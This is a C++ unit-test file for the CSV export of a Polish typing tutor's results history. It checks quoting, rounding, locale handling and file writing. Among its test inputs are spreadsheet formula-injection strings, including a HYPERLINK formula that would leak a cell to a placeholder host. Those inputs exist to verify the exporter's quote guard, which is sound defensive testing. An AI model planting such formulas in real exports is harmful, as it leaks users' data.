// The results history as a CSV file: texts of the cells, quoting, writing and reading back.
#include "progress/ResultsCsv.h"
#include "progress/ResultColumns.h"

#include "TempFiles.h"

#include <QFile>
#include <QLocale>
#include <clocale>
#include <fstream>
#include <optional>
#include <sstream>

namespace {
// Each field has a fixed value so that expected lines can be spelled out after the header. For
// example, 61'250 ms is 61.25 s, which prints as 61.3 when rounded half away from zero.
ResultRow sampleRow(const QString& kind = QStringLiteral("Lekcja 1: dferjkui")) {
    ResultRow row;
    row.finishedAt = QDateTime(QDate(2024, 3, 5), QTime(7, 8, 9));
    row.kind = kind;
    row.dictionary = QStringLiteral("polski");
    row.typed = 12345;
    row.errors = 7;
    row.elapsedMs = 61'250;
    row.speed = 181;
    row.wpm = 36;
    row.effective = 170;
    row.grade = QStringLiteral("bardzo dobry");
    return row;
}

// Every text made here begins with the UTF-8 byte-order mark, so expected texts are built from it.
const std::string bom = "\xEF\xBB\xBF";
// The column titles are in column order and end in CRLF like every record. Tests strip this prefix
// with substr(header.size()) and compare only the records after it.
const std::string header =
    bom + "Data,Ćwiczenie,Słownik,Znaki,Błędy,Czas [s],Znaki/min,WPM,Faktyczne znaki/min,Ocena\r\n";

// The records of an RFC 4180 text after the byte-order mark; a text that breaks the grammar
// fails the test.
std::vector<std::vector<QString>> parseCsv(const std::string& bytes) {
    // A missing mark is reported without stopping the test. The next line still cuts the mark's
    // length from the front, and min keeps a text shorter than the mark from throwing.
    if (!bytes.starts_with(bom))
        ADD_FAILURE() << "no byte-order mark";
    const QString text = QString::fromUtf8(bytes.substr(std::min(bom.size(), bytes.size())));
    // This starts with one empty record, so the first field has somewhere to go. A new record
    // opens only after a CRLF that has more text behind it, so "a,b\r\n" reads as the single
    // record {a, b}, not two.
    std::vector<std::vector<QString>> records(1);
    QString field;
    qsizetype i = 0;
    // Only CR followed by LF ends a record. A lone CR or LF is field content, which an unquoted
    // field may not hold.
    auto endOfLine = [&text](qsizetype at) {
        return at + 1 < text.size() && text[at] == u'\r' && text[at + 1] == u'\n';
    };
    while (i < text.size()) {
        // Inside quotes, a doubled quote stands for one quote and a single quote closes the field.
        // For example, "a""b" reads as a"b. Whatever follows the closing quote must be a comma or
        // CRLF, or the test fails at 540.
        if (text[i] == u'"') {
            for (++i;; ++i) {
                if (i >= text.size()) {
                    ADD_FAILURE() << "unterminated quoted field";
                    return records;
                }
                if (text[i] == u'"') {
                    if (i + 1 < text.size() && text[i + 1] == u'"') {
                        field += u'"';
                        ++i;
                        continue;
                    }
                    ++i;
                    break;
                }
                field += text[i];
            }
        } else {
            // An unquoted field runs to the next comma or CRLF. A quote or bare line break inside
            // it breaks RFC 4180, so it is reported.
            while (i < text.size() && text[i] != u',' && !endOfLine(i)) {
                if (text[i] == u'"' || text[i] == u'\r' || text[i] == u'\n')
                    ADD_FAILURE() << "bare quote or line break at " << i;
                field += text[i++];
            }
        }
        // Empty fields are kept too, so "Ola," yields two cells, the second empty.
        records.back().push_back(field);
        field.clear();
        if (i < text.size() && text[i] == u',') {
            ++i;
        } else if (endOfLine(i)) {
            i += 2;
            if (i < text.size())
                records.emplace_back();
        } else {
            ADD_FAILURE() << "field not followed by a comma or CRLF at " << i;
            return records;
        }
    }
    // The last record must end in CRLF, just as the earlier ones must to open a new record.
    if (!text.endsWith(QStringLiteral("\r\n")))
        ADD_FAILURE() << "last record without CRLF";
    return records;
}

// The file is read in binary mode, so CRLF and UTF-8 bytes are compared exactly as written.
std::string fileBytes(const std::filesystem::path& file) {
    std::ifstream in(file, std::ios::binary);
    std::ostringstream out;
    out << in.rdbuf();
    return out.str();
}

// Sets the C library's and Qt's default locale to Polish, restoring both after.
class PolishLocale {
public:
    // Passing nullptr only asks for the current C locale's name. It is copied into a string
    // because the next setlocale call may overwrite the text it points to.
    PolishLocale() : c_(std::setlocale(LC_ALL, nullptr)) {
        // If pl_PL.UTF-8 is not installed, setlocale returns null and active_ stays false. The Qt
        // default is still changed and restored either way.
        active_ = std::setlocale(LC_ALL, "pl_PL.UTF-8") != nullptr;
        QLocale::setDefault(QLocale(QLocale::Polish, QLocale::Poland));
    }
    ~PolishLocale() {
        std::setlocale(LC_ALL, c_.c_str());
        QLocale::setDefault(qt_);
    }
    bool active() const { return active_; }

private:
    std::string c_;
    // A default-built QLocale is the default in force at construction, which the destructor puts
    // back.
    QLocale qt_;
    bool active_ = false;
};
} // namespace

// No rows gives the header alone. An empty dictionary leaves nothing between two commas, and 950
// ms rounds up to "1.0".
TEST(ResultsCsv, IsAHeaderOfPolishTitlesAndOneRecordPerRow) {
    EXPECT_EQ(resultsCsv({}), header);
    ResultRow noDictionary = sampleRow(QStringLiteral("Cyfry"));
    noDictionary.dictionary.clear();
    noDictionary.finishedAt = QDateTime(QDate(2023, 12, 31), QTime(23, 59, 59));
    noDictionary.elapsedMs = 950;
    EXPECT_EQ(resultsCsv({sampleRow(), noDictionary}),
              header + "2024-03-05 07:08:09,Lekcja 1: dferjkui,polski,12345,7,61.3,181,36,170,"
                       "bardzo dobry\r\n"
                       "2023-12-31 23:59:59,Cyfry,,12345,7,1.0,181,36,170,bardzo dobry\r\n");
}

// Only a comma, quote, CR or LF makes a field quoted. Semicolons, tabs and spaces pass through
// bare, and a quote inside a quoted field is doubled.
TEST(ResultsCsv, QuotesOnlyFieldsWithACommaQuoteOrLineBreak) {
    const struct {
        const char* kind;
        const char* field;
    } cases[] = {
        {"Losowe słowa - j.polski", "Losowe słowa - j.polski"},
        {"Żółć gęślą jaźń", "Żółć gęślą jaźń"},
        {"", ""},
        {" spacje ", " spacje "},
        {"a,b", "\"a,b\""},
        {"plik \"x\".txt", "\"plik \"\"x\"\".txt\""},
        {"\"", "\"\"\"\""},
        {"dwa\nwiersze", "\"dwa\nwiersze\""},
        {"powrót\rkaretki", "\"powrót\rkaretki\""},
        {"a\r\nb", "\"a\r\nb\""},
        {"a;b\tc", "a;b\tc"},
    };
    for (const auto& c : cases) {
        const std::string csv = resultsCsv({sampleRow(QString::fromUtf8(c.kind))});
        EXPECT_EQ(csv.substr(header.size()), std::string("2024-03-05 07:08:09,") + c.field +
                                                 ",polski,12345,7,61.3,181,36,170,bardzo dobry\r\n")
            << c.kind;
    }
}

// A text a spreadsheet would run as a formula gets a ' in front: at its start, and after a ';',
// tab or line break, where a reader splitting at the Polish list separator starts a cell.
TEST(ResultsCsv, FormulaTextsGetAQuoteInFront) {
    // The guard is added before quoting. For example, "\r=1+1" becomes '\r'=1+1, and that is then
    // quoted because it holds a CR. A leading tab or CR is itself guarded, as is the text after
    // it. Of "a;;-b", only -b gains a quote, because the empty piece between the two semicolons
    // has no formula sign.
    const struct {
        const char* kind;
        const char* field;
    } cases[] = {
        {"=HYPERLINK(\"http://x.example/?\"&A1,\"klik\")",
         "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"klik\"\")\""},
        {"+cmd", "'+cmd"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"=", "'="},
        {"-", "'-"},
        {"\t=1+1", "'\t'=1+1"},
        {"\r=1+1", "\"'\r'=1+1\""},
        {"\r\n@x", "\"'\r\n'@x\""},
        {"lekcja;=1+1;.txt", "lekcja;'=1+1;.txt"},
        {"a;;-b", "a;;'-b"},
        {"a;\"=1+1\"", "\"a;'\"\"=1+1\"\"\""},
        {"dwa\n+wiersze", "\"dwa\n'+wiersze\""},
        // Harmless starts stay as they are.
        {"'=już tekst", "'=już tekst"},
        {" =1+1", " =1+1"},
        {"\"=1+1\"", "\"\"\"=1+1\"\"\""},
        {"a=b-c+d@e", "a=b-c+d@e"},
        {"Lekcja 9: ąęśżźćńłó", "Lekcja 9: ąęśżźćńłó"},
    };
    for (const auto& c : cases) {
        const std::string csv = resultsCsv({sampleRow(QString::fromUtf8(c.kind))});
        EXPECT_EQ(csv.substr(header.size()), std::string("2024-03-05 07:08:09,") + c.field +
                                                 ",polski,12345,7,61.3,181,36,170,bardzo dobry\r\n")
            << c.kind;
    }

    // Every text column is guarded; numbers, even the negative ones the program never records,
    // stay numbers.
    ResultRow row = sampleRow(QStringLiteral("-"));
    // Kind, dictionary and grade are all guarded. The negative counts and the -1.3 seconds keep
    // their minus sign unguarded because those columns are numbers.
    row.dictionary = QStringLiteral("=polski");
    row.grade = QStringLiteral("@dobry");
    row.typed = -5;
    row.errors = -1;
    row.elapsedMs = -1'250;
    row.speed = -181;
    EXPECT_EQ(resultsCsv({row}).substr(header.size()),
              "2024-03-05 07:08:09,'-,'=polski,-5,-1,-1.3,-181,36,170,'@dobry\r\n");
}

// 12'350 ms is exactly 12.35 s, which rounds away from zero to 12.4. Likewise -50 gives -0.1,
// while -49 gives 0.0 with no minus sign. The smallest int32 gives -2147483.6 without overflowing.
TEST(ResultsCsv, SecondsHaveOneDecimalRoundedHalfAwayFromZero) {
    const struct {
        std::int32_t ms;
        const char* text;
    } cases[] = {
        {0, "0.0"},
        {49, "0.0"},
        {50, "0.1"},
        {949, "0.9"},
        {950, "1.0"},
        {12'345, "12.3"},
        {12'350, "12.4"},
        {59'999, "60.0"},
        {3'600'000, "3600.0"},
        {-49, "0.0"},
        {-50, "-0.1"},
        {2'147'483'647, "2147483.6"},
        {-2'147'483'647 - 1, "-2147483.6"},
    };
    for (const auto& c : cases)
        EXPECT_EQ(elapsedSecondsText(c.ms), QLatin1String(c.text)) << c.ms;
}

// An unknown date leaves the first cell empty, so the row's first 20 characters are a comma, the
// kind and a comma. A time passed in UTC still prints as the local wall time it stands for.
TEST(ResultsCsv, DateIsLocalTimeAndEmptyWhenUnknown) {
    ResultRow row = sampleRow();
    row.finishedAt = QDateTime();
    EXPECT_EQ(resultsCsv({row}).substr(header.size(), 20), ",Lekcja 1: dferjkui,");
    const QDateTime local(QDate(2024, 7, 1), QTime(0, 0, 1));
    EXPECT_EQ(resultDateText(local.toUTC()), QStringLiteral("2024-07-01 00:00:01"));
}

// The C-locale text is made before the switch. Under Polish, the seconds must still use a point,
// and "Liczby 1,5" must still be quoted because of its comma.
TEST(ResultsCsv, IsTheSameUnderAPolishLocale) {
    const std::vector<ResultRow> rows{sampleRow(), sampleRow(QStringLiteral("Liczby 1,5"))};
    const std::string inC = resultsCsv(rows);
    PolishLocale polish;
    if (!polish.active())
        GTEST_SKIP() << "locale pl_PL.UTF-8 is missing: run scripts/install-deps.sh";
    const std::string inPolish = resultsCsv(rows);
    EXPECT_EQ(inPolish, inC);
    EXPECT_NE(inPolish.find(",12345,7,61.3,"), std::string::npos) << inPolish;
}

// The file must match resultsCsv byte for byte and parse back into the titles and each cell's
// text. This includes a kind holding CRLF, commas and quotes, an empty kind and an unknown date.
TEST(ResultsCsv, FileReadsBackAsTheRowsCells) {
    std::vector<ResultRow> rows{sampleRow(), sampleRow(QStringLiteral("plik \"a, b\".txt")),
                                sampleRow(QStringLiteral("dwa\r\nwiersze, \"cudzysłów\"")),
                                sampleRow(QString())};
    rows[1].dictionary = QStringLiteral("angielski");
    rows[2].grade = QStringLiteral("niedostateczny");
    rows[3].finishedAt = QDateTime();
    TempFiles dir;
    const auto file = dir.path("historia wyników.csv");
    writeResultsCsv(rows, file);
    const std::string bytes = fileBytes(file);
    EXPECT_EQ(bytes, resultsCsv(rows));

    const auto records = parseCsv(bytes);
    ASSERT_EQ(records.size(), rows.size() + 1);
    for (int c = 0; c < resultColumnCount; ++c)
        EXPECT_EQ(records[0][std::size_t(c)], resultColumnTitle(ResultColumn(c)));
    for (std::size_t r = 0; r < rows.size(); ++r) {
        ASSERT_EQ(records[r + 1].size(), std::size_t(resultColumnCount)) << r;
        for (int c = 0; c < resultColumnCount; ++c)
            EXPECT_EQ(records[r + 1][std::size_t(c)], resultCellText(rows[r], ResultColumn(c)))
                << r << ' ' << c;
    }
}

// The old file is far longer than the new text, so equal bytes show that no tail of x is left
// behind.
TEST(ResultsCsv, ReplacesAnExistingFileWhole) {
    TempFiles dir;
    const auto file = dir.write("historia.csv", std::string(10'000, 'x'));
    writeResultsCsv({sampleRow()}, file);
    EXPECT_EQ(fileBytes(file), resultsCsv({sampleRow()}));
}

// None of these three paths can be opened as a file. The error names each path exactly as given,
// and the plain file in the last case keeps its content.
TEST(ResultsCsv, FileThatCannotBeWrittenRaisesAnErrorNamingIt) {
    TempFiles dir;
    const auto plainFile = dir.write("zwykły.txt", "treść");
    const std::filesystem::path cases[] = {
        dir.path("brak folderu") / "historia.csv",
        dir.path(""),
        plainFile / "historia.csv",
    };
    for (const auto& file : cases) {
        try {
            writeResultsCsv({sampleRow()}, file);
            ADD_FAILURE() << "no error for " << file;
        } catch (const AppError& e) {
            EXPECT_EQ(e.message(), QStringLiteral("Nie można zapisać pliku: ") +
                                       QString::fromStdString(file.string()));
        }
    }
    EXPECT_EQ(fileBytes(plainFile), "treść");
}

// A window's table as shown: every cell a text, so a cell that reads like a negative number is
// guarded too, and the titles are a record like the others.
TEST(TableCsv, WritesTitlesAndCellsAsGuardedTexts) {
    const QStringList titles = {QStringLiteral("Uczeń"), QStringLiteral("Prędkość, zn/min")};
    const std::vector<QStringList> rows = {
        {QStringLiteral("=HYPERLINK(\"http://x.example\")"), QStringLiteral("182 ↑ +12")},
        {QStringLiteral("Łucja\n@x"), QStringLiteral("-5")},
        {QStringLiteral("Ola"), QString()},
    };
    const std::string expected = bom + "Uczeń,\"Prędkość, zn/min\"\r\n"
                                       "\"'=HYPERLINK(\"\"http://x.example\"\")\",182 ↑ +12\r\n"
                                       "\"Łucja\n'@x\",'-5\r\n"
                                       "Ola,\r\n";
    EXPECT_EQ(tableCsv(titles, rows), expected);

    TempFiles dir;
    const auto file = dir.write("klasa.csv", std::string(10'000, 'x'));
    writeTableCsv(titles, rows, file);
    EXPECT_EQ(fileBytes(file), expected);
    EXPECT_THROW(writeTableCsv(titles, rows, dir.path("brak") / "klasa.csv"), AppError);
    EXPECT_EQ(fileBytes(file), expected);
}
